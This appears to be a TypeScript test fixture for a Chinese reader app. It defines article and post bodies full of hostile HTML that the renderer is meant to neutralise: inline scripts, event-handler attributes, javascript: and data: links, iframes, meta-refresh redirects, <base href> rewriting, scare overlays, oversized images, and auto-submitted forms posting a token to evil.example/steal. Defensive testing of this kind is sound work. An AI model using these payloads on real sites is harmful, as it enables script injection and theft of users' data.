// Articles and posts whose bodies attack the reader: scripts, handlers, odd
// links, frames, redirects, forms, overlays, huge pictures. The reader must show
// their text and nothing else must happen. Tests import the ids from here.
import { ORIGIN_TOKEN } from './origin';

export const HOSTILE_CATEGORY_ID = 98;
/** What the attacks try to set on the page (window.__pwned / top.__pwned). */
export const PWNED_FLAG = '__pwned';
/** Same-origin page the redirects and frames aim at; each hit is logged. */
export const EVIL_PATH = '/evil';
export const EVIL_HOST = 'https://evil.example';
export const OUTSIDE_LINK = 'https://example.org/outside';

export interface HostileEntry {
  id: number;
  title: string;
  /** What the body tries. */
  attack: string;
  content: string;
  source?: string;
  source_url?: string;
}

const O = ORIGIN_TOKEN;
const plain = (id: number) => `<p>这是安全测试条目 ${id} 的正常段落，应当正常显示。</p>`;

export const HOSTILE_ARTICLES: readonly HostileEntry[] = [
  {
    id: 9001,
    title: '安全测试：脚本标签',
    attack: 'inline <script>',
    content: `${plain(9001)}\n<script>window.__pwned = 1; top.__pwned = 1;</script>\n<p>脚本之后的段落。</p>`,
  },
  {
    id: 9002,
    title: '安全测试：图片错误处理器',
    attack: '<img onerror>',
    content: `${plain(9002)}\n<img src=x onerror="window.__pwned=1;top.__pwned=1">\n<p>图片之后的段落。</p>`,
  },
  {
    id: 9003,
    title: '安全测试：javascript 链接',
    attack: 'javascript: link, javascript: source_url',
    content: `${plain(9003)}\n<p><a href="javascript:top.__pwned=1;void(0)">点击领取红包</a></p>`,
    source_url: 'javascript:top.__pwned=1',
  },
  {
    id: 9004,
    title: '安全测试：data 链接',
    attack: 'data:text/html link',
    content: `${plain(9004)}\n<p><a href="data:text/html,%3Cscript%3Etop.__pwned%3D1%3C%2Fscript%3E">打开附件</a></p>`,
  },
  {
    id: 9005,
    title: '安全测试：内嵌框架',
    attack: '<iframe src> and <iframe srcdoc> with a script',
    content: `${plain(9005)}\n<iframe src="${O}${EVIL_PATH}/frame" width="300" height="150"></iframe>\n<iframe srcdoc="&lt;script&gt;top.__pwned=1&lt;/script&gt;"></iframe>`,
  },
  {
    id: 9006,
    title: '安全测试：页面自动跳转',
    attack: '<meta http-equiv="refresh">',
    content: `<meta http-equiv="refresh" content="0;url=${EVIL_PATH}">\n${plain(9006)}`,
  },
  {
    id: 9007,
    title: '安全测试：自动提交表单',
    attack: '<form> posting to another host, submitted by script',
    content: `${plain(9007)}\n<form id="steal" action="${EVIL_HOST}/steal" method="post"><input name="token" value="secret"><button type="submit">领取奖品</button></form>\n<script>document.getElementById('steal').submit();</script>`,
  },
  {
    id: 9008,
    title: '安全测试：全屏覆盖',
    attack: 'fixed element covering the screen',
    content: `<style>.cover{position:fixed;inset:0;z-index:99999;background:rgba(221,10,23,.92);color:#fff;font-size:40px}</style>\n<div class="cover">你的手机已中毒！</div>\n<div style="position:fixed;inset:0;z-index:99999;background:#000;opacity:.8"></div>\n${plain(9008)}`,
  },
  {
    id: 9009,
    title: '安全测试：超大图片',
    attack: 'image 20000 wide, unbreakable long text',
    content: `${plain(9009)}\n<p><img src="${O}/images/400x300/8e44ad.png" width="20000" height="15000" style="width:20000px;height:15000px"></p>\n<p>${'长'.repeat(20)}${'A'.repeat(600)}</p>`,
  },
  {
    id: 9010,
    title: '安全测试：SVG 与插件',
    attack: '<svg onload>, <object>, <embed>',
    content: `${plain(9010)}\n<svg onload="window.__pwned=1;top.__pwned=1" width="40" height="40"><circle cx="20" cy="20" r="18" fill="#DD0A17"/></svg>\n<object data="${O}${EVIL_PATH}" type="text/html" width="200" height="100"></object>\n<embed src="${O}${EVIL_PATH}" type="text/html" width="200" height="100">`,
  },
  {
    id: 9011,
    title: '安全测试：base 地址',
    attack: '<base href> rewriting relative links',
    content: `<base href="${EVIL_HOST}/">\n${plain(9011)}\n<p><a href="steal">相对链接</a></p>\n<p><img src="pixel.png" alt="相对图片"></p>`,
  },
  {
    id: 9012,
    title: '安全测试：<img src=x onerror=top.__pwned=1> 标题注入',
    attack: 'markup in title and source; handlers on many elements; an ordinary outside link',
    source: '"><script>top.__pwned=1</script>',
    content: [
      plain(9012),
      `<p><a href="${OUTSIDE_LINK}">外部链接</a></p>`,
      `<p><a href="${EVIL_PATH}" target="_top">站内跳转链接</a></p>`,
      '<button onclick="top.__pwned=1">按钮</button>',
      '<input autofocus onfocus="top.__pwned=1">',
      '<details open ontoggle="top.__pwned=1"><summary>详情</summary>内容</details>',
      '<video><source onerror="top.__pwned=1"></video>',
      `<link rel="stylesheet" href="${EVIL_HOST}/x.css">`,
      '<p style="background:url(javascript:top.__pwned=1)">样式注入</p>',
    ].join('\n'),
  },
];

export const HOSTILE_POSTS: readonly HostileEntry[] = [
  {
    id: 9101,
    title: '安全测试：图集脚本',
    attack: '<script>, <img onerror>',
    content: `${plain(9101)}\n<script>window.__pwned = 1; top.__pwned = 1;</script>\n<img src=x onerror="top.__pwned=1">`,
  },
  {
    id: 9102,
    title: '安全测试：图集跳转与框架',
    attack: '<meta refresh>, <iframe>',
    content: `<meta http-equiv="refresh" content="0;url=${EVIL_PATH}">\n${plain(9102)}\n<iframe src="${O}${EVIL_PATH}/frame"></iframe>`,
  },
  {
    id: 9103,
    title: '安全测试：图集覆盖与表单',
    attack: 'screen overlay, auto-submitted form',
    content: `<div style="position:fixed;inset:0;z-index:99999;background:#DD0A17"></div>\n${plain(9103)}\n<form id="f" action="${EVIL_HOST}/steal" method="post"><input name="x" value="1"></form><script>document.getElementById('f').submit()</script>`,
  },
  {
    id: 9104,
    title: '安全测试：图集链接',
    attack: '<svg onload>, javascript: link, <base href>, an ordinary outside link',
    content: `<base href="${EVIL_HOST}/">\n${plain(9104)}\n<svg onload="top.__pwned=1"></svg>\n<p><a href="javascript:top.__pwned=1">javascript 链接</a></p>\n<p><a href="${OUTSIDE_LINK}">外部链接</a></p>`,
  },
];

export const HOSTILE_ARTICLE_IDS: readonly number[] = HOSTILE_ARTICLES.map((a) => a.id);
export const HOSTILE_POST_IDS: readonly number[] = HOSTILE_POSTS.map((p) => p.id);
